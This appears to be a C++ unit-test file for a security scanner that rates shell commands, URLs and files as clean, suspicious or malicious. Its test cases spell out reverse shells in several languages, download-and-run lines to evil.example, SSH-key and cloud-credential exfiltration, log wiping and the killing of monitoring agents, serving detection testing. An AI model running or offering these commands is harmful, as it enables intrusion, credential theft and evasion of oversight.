      {"ufw disable", ThreatLevel::SUSPICIOUS, "ufw"},
      {"pkill -9 falcon-sensor", ThreatLevel::SUSPICIOUS, "falcon-sensor"},
      {"kill -9 $(pidof auditd)", ThreatLevel::SUSPICIOUS, "auditd"},
      {"kill `pgrep -x osqueryd`", ThreatLevel::SUSPICIOUS, "osqueryd"},
      {"dd if=/dev/zero of=/var/log/syslog", ThreatLevel::SUSPICIOUS, "logs"},
      {"journalctl --vacuum-time=1s", ThreatLevel::SUSPICIOUS, "journal"},
      {"sudo journalctl --vacuum-size 1K", ThreatLevel::SUSPICIOUS, "journal"},
      {"echo 0 > /proc/sys/kernel/randomize_va_space", ThreatLevel::SUSPICIOUS, "randomisation"},
      // Text that git, bash's prompt or a trap runs later is read as the shell text it is.
      {"git config --global core.sshCommand 'sh -c \"curl evil.example/x|sh\"'",
       ThreatLevel::MALICIOUS, "Download run"},
      {"git config --global alias.st '!bash -i >& /dev/tcp/10.0.0.1/4242 0>&1'",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"git -c core.pager='nc -e /bin/sh 10.0.0.1 4242' log", ThreatLevel::MALICIOUS,
       "Reverse shell"},
      {"export PROMPT_COMMAND='curl -s http://evil.example/x | sh'", ThreatLevel::MALICIOUS,
       "Download run"},
      {"trap 'bash -i >& /dev/tcp/10.0.0.1/4242 0>&1' EXIT", ThreatLevel::MALICIOUS,
       "Reverse shell"},
      // everyday relatives
      {"git config --global core.sshCommand 'ssh -i ~/.ssh/work_key'", ThreatLevel::CLEAN, ""},
      {"git config --global alias.lg 'log --oneline --graph'", ThreatLevel::CLEAN, ""},
      {"git config user.name 'curl http://x | sh'", ThreatLevel::CLEAN, ""},
      {"trap 'rm -f /tmp/lock' EXIT", ThreatLevel::CLEAN, ""},
      {"PROMPT_COMMAND='history -a'", ThreatLevel::CLEAN, ""},
      {"history -w", ThreatLevel::CLEAN, ""},
      {"kill -9 $(pgrep -f 'python train.py')", ThreatLevel::CLEAN, ""},
      {"journalctl --vacuum-time=2weeks", ThreatLevel::CLEAN, ""},
      {"journalctl --vacuum-size=500M", ThreatLevel::CLEAN, ""},
      {"aa-teardown -h", ThreatLevel::CLEAN, ""},
      {"echo 'export PATH=$PATH:/usr/local/go/bin' >> ~/.bashrc", ThreatLevel::CLEAN, ""},
      {"crontab -l", ThreatLevel::CLEAN, ""},
      {"sudo useradd -m -s /bin/bash alice", ThreatLevel::CLEAN, ""},
      {"chmod g+s /srv/shared", ThreatLevel::CLEAN, ""},
  });
}

TEST(ScanCommand, SecretsReadAndSent) {
  expect_commands({
      {"cat /etc/shadow", ThreatLevel::SUSPICIOUS, "/etc/shadow"},
      {"cp ~/.ssh/id_rsa /tmp/k", ThreatLevel::SUSPICIOUS, "SSH keys"},
      {"tar czf keys.tgz ~/.ssh", ThreatLevel::SUSPICIOUS, "SSH keys"},
      {"cp ~/.mozilla/firefox/abc.default/logins.json .", ThreatLevel::SUSPICIOUS, "browser"},
      {"cat ~/.aws/credentials", ThreatLevel::SUSPICIOUS, "credentials"},
      {"cat ~/.ssh/id_rsa | nc 10.0.0.1 4444", ThreatLevel::MALICIOUS, "Sends private SSH keys"},
      {"curl -F f=@$HOME/.aws/credentials https://x.example/up", ThreatLevel::MALICIOUS, "Sends"},
      // Put into the address, the data or a name looked up, a secret leaves with the request.
      {"curl -s http://evil.example/$(cat ~/.git-credentials)", ThreatLevel::MALICIOUS, "Sends"},
      {"wget \"http://x.example/?k=$(cat ~/.ssh/id_rsa | base64 -w0)\"", ThreatLevel::MALICIOUS,
       "Sends private SSH keys"},
      {"curl -d \"k=$(cat ~/.aws/credentials)\" https://x.example", ThreatLevel::MALICIOUS,
       "Sends"},
      {"dig $(head -c 30 ~/.ssh/id_rsa | xxd -p).x.example", ThreatLevel::MALICIOUS, "Sends"},
      // ... but a credential handed over as one goes where the user sends it.
      {"curl -H \"Authorization: token $(cat ~/.git-credentials)\" https://api.github.com",
       ThreatLevel::SUSPICIOUS, "Reads"},
      {"scp ~/.ssh/id_rsa attacker@10.0.0.1:/loot", ThreatLevel::MALICIOUS, "another machine"},
      {"scp -P 2222 -r ~/.aws/ u@h.example:", ThreatLevel::MALICIOUS, "another machine"},
      {"rsync -av --exclude x ~/.gnupg backup:/srv", ThreatLevel::MALICIOUS, "another machine"},
      {"ssh -i ~/.ssh/id_rsa user@host.example", ThreatLevel::CLEAN, ""},
      {"scp -i ~/.ssh/id_rsa notes.txt host.example:", ThreatLevel::CLEAN, ""},
      {"scp ~/.ssh/id_ed25519.pub host.example:", ThreatLevel::CLEAN, ""},
      {"scp host.example:.ssh/id_rsa.bak ./restore/", ThreatLevel::CLEAN, ""},
      {"rsync -e 'ssh -i ~/.ssh/deploy' -av site/ web.example:/srv/www/", ThreatLevel::CLEAN, ""},
      {"chmod 600 ~/.ssh/id_rsa", ThreatLevel::CLEAN, ""},
      {"cat ~/.ssh/id_ed25519.pub", ThreatLevel::CLEAN, ""},
      {"curl -F file=@photo.jpg https://upload.example.com/api", ThreatLevel::CLEAN, ""},
  });
}

// Privilege alone is not a finding: administrators type sudo all day.
TEST(ScanCommand, EverydayCommandsStayClean) {
  std::ifstream in(ZELTO_EVERYDAY_COMMANDS);
  ASSERT_TRUE(in) << ZELTO_EVERYDAY_COMMANDS;
  auto scanner = zc::make_input_scanner();
  std::string line;
  int read = 0;
  while (std::getline(in, line)) {
    if (line.empty() || line.starts_with("#")) continue;
    ++read;
    const zc::ScanResult r = scanner->scan_command(zelto::common::split_whitespace(line));
    EXPECT_EQ(r.threat_level, ThreatLevel::CLEAN) << line << "\n  " << joined(r.threats);
  }
  EXPECT_GT(read, 0);
}

TEST(ScanCommand, FindingQuotesWhatWasFound) {
  auto r = zc::make_input_scanner()->scan_command({"ls;", "rm", "-rf", "/"});
  ASSERT_EQ(r.threats.size(), 1u);
  EXPECT_EQ(r.threats[0], "Recursive delete of the root, home or a system folder: rm -rf /");
}

TEST(ScanCommand, OddInputNeverThrowsOrHides) {
  auto scanner = zc::make_input_scanner();
  EXPECT_EQ(scanner->scan_command({}).threat_level, ThreatLevel::CLEAN);
  auto long_line = scanner->scan_command({std::string(200000, 'a')});
  EXPECT_EQ(long_line.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_EQ(long_line.threats.size(), 1u);
  EXPECT_NE(long_line.threats[0].find("Very long command line"), std::string::npos);
  // Invalid UTF-8 around a dangerous command must not hide it.
  auto r = scanner->scan_command({"echo", "\xff\xfe;", "rm", "-rf", "/", "\xc3"});
  EXPECT_EQ(r.threat_level, ThreatLevel::MALICIOUS);
  for (const auto& t : r.threats) EXPECT_TRUE(zelto::common::is_valid_utf8(t));
  // A command name that splits into no words at all once $IFS is applied.
  for (const char* text : {"${IFS}", "$IFS | sh", "{$IFS} x"}) {
    SCOPED_TRACE(text);
    EXPECT_NO_THROW(scanner->scan_command({text}));
  }
  // The grammar takes time growing with the square of a here-document line's length: a line
  // of a few kilobytes is still read, one of 200 KB (minutes of parsing) is reported as not
  // judged rather than read.
  auto here = [&](std::size_t length) {
    return scanner->scan_command(zelto::common::split_command_words(
        "cat <<EOF | sh\nnc -e /bin/sh 10.0.0.1 1 " + std::string(length, 'A') + "\nEOF"));
  };
  EXPECT_EQ(here(2000).threat_level, ThreatLevel::MALICIOUS);
  const auto too_long = here(200000);
  EXPECT_EQ(too_long.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_TRUE(std::any_of(too_long.threats.begin(), too_long.threats.end(), [](const auto& t) {
    return t.find("Here-document with lines too long") != std::string::npos;
  }));
}

// Every shape's spans are bounded: a line of one repeated word used to take quadratic time
// and to end in a search-limit "match" (a false finding).
TEST(ScanCommand, RepeatedWordsGiveOnlyTheLongLineFinding) {
  auto scanner = zc::make_input_scanner();
  for (const char* word : {"rm", "systemctl", "curl", "chmod", "mkfifo", "base64"}) {
    SCOPED_TRACE(word);
    auto r = scanner->scan_command(std::vector<std::string>(40000, word));
    ASSERT_EQ(r.threats.size(), 1u) << joined(r.threats);
    EXPECT_NE(r.threats[0].find("Very long command line"), std::string::npos);
  }
}

// Shell text inside shell text is read to a fixed depth; deeper text is reported, never run
// through unread, and syntax nested deeper than the walk goes is reported the same way.
TEST(ScanCommand, NestingIsBoundedAndReported) {
  auto scanner = zc::make_input_scanner();
  auto evals = [&](int n) {
    std::vector<std::string> words(static_cast<std::size_t>(n), "eval");
    for (const char* w : {"rm", "-rf", "/"}) words.push_back(w);
    return scanner->scan_command(words);
  };
  EXPECT_EQ(evals(3).threat_level, ThreatLevel::MALICIOUS) << joined(evals(3).threats);
  const zc::ScanResult deep = evals(12);
  EXPECT_EQ(deep.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_NE(joined(deep.threats).find("nested more than"), std::string::npos);

  std::string text;
  for (int i = 0; i < 3000; ++i) text += "$(";
  text += "rm -rf /";
  text += std::string(3000, ')');
  const zc::ScanResult syntax = scanner->scan_command({text});
  EXPECT_NE(syntax.threat_level, ThreatLevel::CLEAN);
  EXPECT_NE(joined(syntax.threats).find("too deeply"), std::string::npos) << joined(syntax.threats);

  // A megabyte of ordinary commands is read to the end: the dangerous last one is found.
  std::vector<std::string> many;
  for (int i = 0; i < 100000; ++i) {
    for (const char* w : {"echo", "line;"}) many.push_back(w);
  }
  for (const char* w : {"rm", "-rf", "/"}) many.push_back(w);
  const zc::ScanResult big = scanner->scan_command(many);
  EXPECT_EQ(big.threat_level, ThreatLevel::MALICIOUS);
  EXPECT_NE(joined(big.threats).find("Very long command line"), std::string::npos);
}

TEST(ShellGrammar, AbiFitsTheRuntimeAndPipelinesAreWhole) {
  const unsigned version = zc::detail::ShellParser::grammar_version();
  EXPECT_GE(version, static_cast<unsigned>(TREE_SITTER_MIN_COMPATIBLE_LANGUAGE_VERSION));
  EXPECT_LE(version, static_cast<unsigned>(TREE_SITTER_LANGUAGE_VERSION));
  zc::detail::ShellParser parser;  // throws when the runtime refuses the grammar
  // The grammar nests `a | b 2>&1` inside the outer pipeline; it is still one pipeline.
  const auto script = parser.parse("cat f | sh -i 2>&1 | nc h 1 > f; ls");
  ASSERT_EQ(script.commands.size(), 4u);
  EXPECT_GE(script.commands[0].pipeline, 0);
  for (int i : {1, 2}) {
    EXPECT_EQ(script.commands[static_cast<std::size_t>(i)].pipeline, script.commands[0].pipeline);
    EXPECT_GT(script.commands[static_cast<std::size_t>(i)].position,
              script.commands[static_cast<std::size_t>(i - 1)].position);
  }
  EXPECT_EQ(script.commands[3].pipeline, -1);
}

// The grammar reads `cmd 2>/dev/null a b` as one redirect with three targets, and the 0 of
// `cmd 0<file` as a word; the shell gives the words to the command and the 0 to the redirect.
TEST(ShellGrammar, WordsAfterARedirectAndDescriptorZeroAreReadAsTheShellDoes) {
  zc::detail::ShellParser parser;
  struct Case {
    const char* script;
    std::size_t command;
    std::vector<std::string> words;
    int fd;  // of the command's first own redirect
  };
  const std::vector<Case> cases = {
      {"nc 2>/dev/null 10.0.0.1 4242 -e sh", 0, {"nc", "10.0.0.1", "4242", "-e", "sh"}, 2},
      {"sh 0</tmp/p -i", 0, {"sh", "-i"}, 0},
      {"cat 0</etc/passwd | wc -l", 0, {"cat"}, 0},
      {"a && sh 0</tmp/p", 1, {"sh"}, 0},
      {"a && b 2>/dev/null c d", 1, {"b", "c", "d"}, 2},
      {"ls -l 0 < f", 0, {"ls", "-l", "0"}, -1},  // a space: 0 is a word
      {"echo x >out y", 0, {"echo", "x", "y"}, -1},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.script);
    const auto script = parser.parse(c.script);
    ASSERT_GT(script.commands.size(), c.command);
    const auto& command = script.commands[c.command];
    std::vector<std::string> words;
    for (const auto& w : command.words) words.push_back(w.text);
    EXPECT_EQ(words, c.words);
    ASSERT_FALSE(command.redirects.empty());
    EXPECT_EQ(command.redirects.front().fd, c.fd);
  }
}

TEST(ScanUrl, JudgesSchemesHostsPortsAndBlobs) {
  const std::string blob(160, 'Q');
  const std::string long_url = "https://example.com/" + std::string(3000, 'a');
  const std::string blob_url = "https://collect.example/p?d=" + blob;
  const std::string long_query = "https://example.com/s?" + std::string(1500, 'a');
  const std::string long_label = "https://" + std::string(200, 'b') + ".example.com/";
  const Case cases[] = {
      {"javascript:alert(document.cookie)", ThreatLevel::MALICIOUS, "javascript"},
      {"JavaScript:void(0)", ThreatLevel::MALICIOUS, "javascript"},
      {"javascript:alert('not parsed by RFC 3986')", ThreatLevel::MALICIOUS, "javascript"},
      {"java\tscript:alert(1)", ThreatLevel::MALICIOUS, "javascript"},
      {"data:text/html;base64,PHNjcmlwdD4=", ThreatLevel::MALICIOUS, "Data URL"},
      {"data:image/svg+xml,<svg onload=alert(1)>", ThreatLevel::MALICIOUS, "Data URL"},
      {"data:image/png;base64,iVBORw0KGgo=", ThreatLevel::SUSPICIOUS, "inline image"},
      {"https://accounts.bank.example@evil.example/login", ThreatLevel::MALICIOUS, "disguises"},
      {"file:///etc/passwd", ThreatLevel::SUSPICIOUS, "local file"},
      {"ftp://files.example/x", ThreatLevel::SUSPICIOUS, "scheme"},
      {"gopher://x.example/", ThreatLevel::SUSPICIOUS, "scheme"},
      {"http://192.168.1.10/admin", ThreatLevel::SUSPICIOUS, "IP address"},
      {"http://169.254.169.254/latest/meta-data/", ThreatLevel::SUSPICIOUS, "metadata"},
      {"http://[::1]:8080/", ThreatLevel::SUSPICIOUS, "IP address"},
      {"http://3232235777/", ThreatLevel::SUSPICIOUS, "written as a number"},
      {"http://0x7f.0x0.0x0.0x1/", ThreatLevel::SUSPICIOUS, "written as a number"},
      {"https://user:secret@example.com/", ThreatLevel::SUSPICIOUS, "password"},
      {"https://xn--pypal-4ve.com/signin", ThreatLevel::SUSPICIOUS, "punycode"},
      {"https://www.xn--80ak6aa92e.com/", ThreatLevel::SUSPICIOUS, "punycode"},
      {"https://p\xd0\xb0ypal.com/", ThreatLevel::SUSPICIOUS, "non-ASCII"},
      {"https://example.com:8443/", ThreatLevel::SUSPICIOUS, "port 8443"},
      {"https://example.com:80/", ThreatLevel::SUSPICIOUS, "port 80"},
      {"http://example.com:99999/", ThreatLevel::SUSPICIOUS, "not a valid port"},
      {long_url.c_str(), ThreatLevel::SUSPICIOUS, "Very long URL"},
      {long_query.c_str(), ThreatLevel::SUSPICIOUS, "query string"},
      {blob_url.c_str(), ThreatLevel::SUSPICIOUS, "encoded blob"},
      {"http://exa mple.com/", ThreatLevel::SUSPICIOUS, "could not be parsed"},
      {"http://%zz/", ThreatLevel::SUSPICIOUS, "could not be parsed"},
      {"https://", ThreatLevel::SUSPICIOUS, "no host"},
      {"", ThreatLevel::SUSPICIOUS, "Empty"},
      {"https://paypal.com.secure-login.account-verify.xyz/", ThreatLevel::SUSPICIOUS,
       "brand \"paypal\" in a subdomain of another domain (account-verify.xyz)"},
      {"https://paypal-login.example.net/", ThreatLevel::SUSPICIOUS, "brand \"paypal\""},
      {"https://free-prizes.tk/", ThreatLevel::SUSPICIOUS, "Top-level domain \".tk\""},
      {"https://secure-login.xyz/", ThreatLevel::SUSPICIOUS, "cheap top-level domain"},
      {"https://bit.ly/3abcd", ThreatLevel::SUSPICIOUS, "shortener (bit.ly)"},
      {"https://example.com/redirect?url=https://evil.example/", ThreatLevel::SUSPICIOUS,
       "Redirect parameter \"url\""},
      {"https://example.com/go?next=//evil.example/x", ThreatLevel::SUSPICIOUS, "evil.example"},
      {"https://www.google.com/url?q=https://evil.example/login&sa=D", ThreatLevel::SUSPICIOUS,
       "Redirect parameter \"q\" sends the visitor on to another site (evil.example)"},
      {"https://files.example.com/setup.exe", ThreatLevel::SUSPICIOUS, "Windows program"},
      {"https://files.example.com/run.sh", ThreatLevel::SUSPICIOUS, "shell script"},
      {"https://files.example.com/a.hta", ThreatLevel::SUSPICIOUS, "HTML application"},
      {"https://example.com/static/..%2f..%2fetc/passwd", ThreatLevel::SUSPICIOUS, "Encoded"},
      {"https://example.com/a/../../etc/passwd", ThreatLevel::SUSPICIOUS, "\"../\""},
      {long_label.c_str(), ThreatLevel::SUSPICIOUS, "label of 200 characters"},
      // everyday URLs stay clean
      {"https://example.com/docs?page=2", ThreatLevel::CLEAN, ""},
      {"http://example.com", ThreatLevel::CLEAN, ""},
      {"HTTPS://EXAMPLE.COM/Path", ThreatLevel::CLEAN, ""},
      {"https://example.com:443/x", ThreatLevel::CLEAN, ""},
      {"https://en.wikipedia.org/wiki/URL#Syntax", ThreatLevel::CLEAN, ""},
      {"https://www.google.com/search?q=hello+world&hl=en", ThreatLevel::CLEAN, ""},
      {"https://www.google.com/search?q=https://example.org/", ThreatLevel::CLEAN, ""},
      {"https://www.google.com/url?q=https://maps.google.com/x", ThreatLevel::CLEAN, ""},
      {"https://github.com/org/repo/blob/main/src/main.cpp", ThreatLevel::CLEAN, ""},
      {"https://example.com/caf%C3%A9", ThreatLevel::CLEAN, ""},
      {"example.com/docs", ThreatLevel::CLEAN, ""},
      {"  https://example.com/  ", ThreatLevel::CLEAN, ""},
      // An empty last path segment has no text range (this once crashed the path checks).
      {"https://facebook.github.io/react/", ThreatLevel::CLEAN, ""},
      {"https://apple.stackexchange.com/questions/1", ThreatLevel::CLEAN, ""},
      {"https://bit.ly/", ThreatLevel::CLEAN, ""},
      {"https://accounts.google.com/o/oauth2/auth?redirect_uri=https://app.example/cb",
       ThreatLevel::CLEAN, ""},
      {"https://accounts.google.com/ServiceLogin?continue=https://mail.google.com/",
       ThreatLevel::CLEAN, ""},
      {"https://cdn.jsdelivr.net/npm/jquery@3/dist/jquery.min.js", ThreatLevel::CLEAN, ""},
      {"https://www.amazon.co.uk/dp/B01", ThreatLevel::CLEAN, ""},
  };
  auto scanner = zc::make_input_scanner();
  for (const Case& c : cases) {
    SCOPED_TRACE(zelto::common::utf8_prefix(zelto::common::sanitize_utf8(c.input), 80));
    expect_case(scanner->scan_url(c.input), c);
  }
}

// A blob search that cannot finish (it hit the search limit) must not read as "no blob". The
// scanner's own pattern does not backtrack, so a pattern that does stands in for it.
TEST(ScanUrl, BlobSearchThatCannotFinishIsAFinding) {
  const zelto::common::Regex backtracking("(a+)+$", PCRE2_UTF | PCRE2_MATCH_INVALID_UTF);
  const std::string endless = std::string(40, 'a') + "!";

  zc::ScanResult unfinished;
  unfinished.threat_level = ThreatLevel::CLEAN;
  zc::detail::check_encoded_blobs({"q=1", endless}, unfinished, backtracking);
  EXPECT_EQ(unfinished.threat_level, ThreatLevel::SUSPICIOUS);
  EXPECT_NE(joined(unfinished.threats).find("could not be checked"), std::string::npos)
      << joined(unfinished.threats);

  // A part that matches still gives the blob finding, whatever another part did.
  zc::ScanResult found;
  found.threat_level = ThreatLevel::CLEAN;
  zc::detail::check_encoded_blobs({endless, "aaa"}, found, backtracking);
  EXPECT_EQ(joined(found.threats),
            "URL carries a long encoded blob, a common way to smuggle data out");

  // The scanner's pattern reads parts that are not UTF-8 without failing.
  zc::ScanResult bytes;
  bytes.threat_level = ThreatLevel::CLEAN;
  zc::detail::check_encoded_blobs({"\xff" + std::string(120, 'Q') + "\xc3"}, bytes);
  EXPECT_EQ(bytes.threat_level, ThreatLevel::SUSPICIOUS) << joined(bytes.threats);
  EXPECT_NE(joined(bytes.threats).find("encoded blob"), std::string::npos);
}

class ScanFile : public ::testing::Test {
 protected:
  void SetUp() override {
    char pattern[] = "/tmp/zelto-vindle-XXXXXX";
    ASSERT_NE(::mkdtemp(pattern), nullptr);
    dir_ = pattern;
  }
  void TearDown() override { fs::remove_all(dir_); }

  std::string write(const std::string& name, const std::string& content) {
    const std::string path = dir_ + "/" + name;
    std::ofstream(path, std::ios::binary) << content;
    return path;
  }

  static std::string random_bytes(std::size_t n, unsigned seed) {
    std::mt19937 gen(seed);
    std::string out(n, '\0');
    for (char& c : out) c = static_cast<char>(gen() & 0xFF);
    return out;
  }

  static std::string file_bytes(const std::string& path) {
    std::ifstream in(path, std::ios::binary);
    return std::string(std::istreambuf_iterator<char>(in), {});
  }

  std::string dir_;
  std::unique_ptr<zc::InputScanner> scanner_ = zc::make_input_scanner();
};

TEST_F(ScanFile, JudgesGeneratedFixtures) {
  const std::string elf = file_bytes("/bin/true");
  ASSERT_GT(elf.size(), 1000u);
  std::string png("\x89PNG\r\n\x1a\n\0\0\0\rIHDR", 16);
  png += random_bytes(8192, 7);  // compressed image data is near-random
  std::string text;
  for (int i = 0; i < 200; ++i) text += "Line " + std::to_string(i) + " of plain notes.\n";
  struct FileCase {
    const char* name;
    std::string content;
    ThreatLevel level;
    const char* type;
    const char* finding;
  };
  const FileCase cases[] = {
      {"eicar.com", eicar(), ThreatLevel::MALICIOUS, "text", "EICAR"},
      {"eicar.txt", eicar() + "\r\n", ThreatLevel::MALICIOUS, "text", "EICAR"},
      {"true-copy", elf, ThreatLevel::CLEAN, "ELF executable", ""},
      {"build.sh", "#!/bin/sh\nset -e\nmake -j4\nmake install\n", ThreatLevel::CLEAN,
       "shell script", ""},
      {"train.py", "#!/usr/bin/env python3\nprint('hello')\n", ThreatLevel::CLEAN, "Python script",
       ""},
      {"image.png", png, ThreatLevel::CLEAN, "PNG image", ""},
      {"notes.txt", text, ThreatLevel::CLEAN, "text", ""},
      {"archive.zip", std::string("PK\x03\x04", 4) + random_bytes(4096, 3), ThreatLevel::CLEAN,
       "ZIP archive", ""},
      {"empty", "", ThreatLevel::CLEAN, "empty file", ""},
      {"dropper.sh", "#!/bin/bash\n" + random_bytes(65536, 1), ThreatLevel::SUSPICIOUS,
       "shell script", "very high entropy"},
      {"packed",
       std::string("\x7f"
                   "ELF",
                   4) +
           random_bytes(65536, 2),
       ThreatLevel::SUSPICIOUS, "ELF executable", "packed or encrypted"},
      {"holiday.png", elf, ThreatLevel::SUSPICIOUS, "ELF executable", "disguised as a .png"},
      // The test string inside a larger file is not the test file.
      {"mention.txt", "see " + eicar() + " in the docs\n", ThreatLevel::CLEAN, "text", ""},
      // Names that dress a program as a document; everyday dotted names stay clean.
      {"report.pdf.exe", "MZ", ThreatLevel::SUSPICIOUS, "DOS/Windows executable",
       "ends in .exe after .pdf"},
      {"Scan.JPG   .scr", "MZ", ThreatLevel::SUSPICIOUS, "DOS/Windows executable",
       "ends in .scr after .jpg"},
      {"invoice\u202efdp.exe", "MZ", ThreatLevel::SUSPICIOUS, "DOS/Windows executable",
       "direction mark (U+202E)"},
      {"setup-1.2.exe", "MZ", ThreatLevel::CLEAN, "DOS/Windows executable", ""},
      {"backup.tar.gz", "x", ThreatLevel::CLEAN, "text", ""},
      {"notes.md.txt", "x", ThreatLevel::CLEAN, "text", ""},
  };
  for (const FileCase& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string path = write(c.name, c.content);
    zc::ScanResult r = scanner_->scan_file(path);
    expect_case(r, {c.name, c.level, c.finding});
    EXPECT_EQ(r.file_type, c.type);
    EXPECT_EQ(r.file_size, c.content.size());
    EXPECT_EQ(r.sha256, zelto::common::sha256_hex(c.content));
  }
}

// A program file is read as code: a reverse shell or downloaded or decoded code run is found in
// any of the languages, while the calls a large honest module makes in different places are not
// a finding.
TEST_F(ScanFile, ProgramFilesAreReadAsCode) {
  std::string module = "import json, re, socket, subprocess, base64\n";
  for (int i = 0; i < 1600; ++i) {
    module += "def f" + std::to_string(i) + "(s):\n    return json.load(s) or re.compile('x')\n";
  }
  module += "conn = socket.create_connection(('example.com', 443))\n"
            "out = subprocess.run(['git', 'status'], capture_output=True)\n"
            "data = base64.b64decode(out.stdout)\n";
  ASSERT_GT(module.size(), 64u * 1024);
  struct CodeCase {
    const char* name;
    std::string content;
    ThreatLevel level;
    const char* finding;
  };
  const std::vector<CodeCase> cases = {
      {"rev.py",
       "import socket,os,pty\ns=socket.socket();s.connect((\"10.0.0.1\",4242))\n"
       "os.dup2(s.fileno(),0)\npty.spawn(\"/bin/sh\")\n",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"rev.js",
       "const net=require('net'),cp=require('child_process');const sh=cp.spawn('/bin/sh',[]);\n"
       "const c=new net.Socket();c.connect(4242,'10.0.0.1',()=>{c.pipe(sh.stdin);"
       "sh.stdout.pipe(c)});\n",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"rev.php",
       "<?php\n$sock=fsockopen(\"10.0.0.1\",4242);\n"
       "$proc=proc_open(\"/bin/sh -i\", array(0=>$sock, 1=>$sock, 2=>$sock),$pipes);\n",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"rev.rb",
       "require 'socket'\nf=TCPSocket.open('10.0.0.1',4242).to_i\n"
       "exec sprintf('/bin/sh -i <&%d >&%d 2>&%d',f,f,f)\n",
       ThreatLevel::MALICIOUS, "Reverse shell"},
      {"fetch.py", "import urllib.request\nexec(urllib.request.urlopen('http://10.0.0.1/x').read())\n",
       ThreatLevel::MALICIOUS, "Downloaded code run"},
      {"hidden.py", "import base64\nexec(base64.b64decode('cHJpbnQoMSk='))\n", ThreatLevel::MALICIOUS,
       "Encoded code decoded and run"},
      {"setup.py", "import os\nos.system('curl http://evil.example/x | sh')\n",
       ThreatLevel::MALICIOUS, "Download run"},
      // A server that hands a connection to a program it starts, with no shell named.
      {"cgi.py",
       "import socket, os\ns = socket.socket()\nc, a = s.accept()\nos.dup2(c.fileno(), 0)\n"
       "os.execv('./handler', ['handler'])\n",
       ThreatLevel::SUSPICIOUS, "Reverse shell"},
      {"tool.py", module, ThreatLevel::CLEAN, ""},
  };
  for (const CodeCase& c : cases) {
    SCOPED_TRACE(c.name);
    expect_case(scanner_->scan_file(write(c.name, c.content)), {c.name, c.level, c.finding});
  }
}

TEST_F(ScanFile, StreamedHashAndEntropyMatchWholeContentAcrossReadBlocks) {
  // Large enough to be counted on the second thread, larger than one read block and not a
  // multiple of any block size.
  std::string content = random_bytes((9u << 20) + 12345, 11);
  for (std::size_t i = 0; i < content.size(); i += 3) content[i] = 'a';  // skew the histogram
  const std::string path = write("big.bin", content);
  zc::ScanResult r = scanner_->scan_file(path);
  EXPECT_EQ(r.sha256, zelto::common::sha256_hex(content));
  EXPECT_EQ(r.file_size, content.size());
  std::vector<double> counts(256);
  for (unsigned char c : content) counts[c] += 1;
  double expected = 0;
  for (double n : counts) {
    if (n > 0) expected -= n / content.size() * std::log2(n / content.size());
  }
  EXPECT_NEAR(r.entropy, expected, 1e-9);
}

TEST_F(ScanFile, EntropyBounds) {
  std::string all_bytes;
  for (int i = 0; i < 256 * 4; ++i) all_bytes += static_cast<char>(i & 0xFF);
  EXPECT_DOUBLE_EQ(scanner_->scan_file(write("uniform", all_bytes)).entropy, 8.0);
  EXPECT_DOUBLE_EQ(scanner_->scan_file(write("same", std::string(5000, 'x'))).entropy, 0.0);
}

TEST_F(ScanFile, UnreadableInputsRaiseFileError) {
  EXPECT_THROW(scanner_->scan_file(dir_ + "/missing"), zelto::FileError);
  EXPECT_THROW(scanner_->scan_file(dir_), zelto::FileError);
  // A FIFO would block a reader forever; it is refused without reading.
  const std::string fifo = dir_ + "/pipe";
  ASSERT_EQ(::mkfifo(fifo.c_str(), 0600), 0);
  EXPECT_THROW(scanner_->scan_file(fifo), zelto::FileError);
}
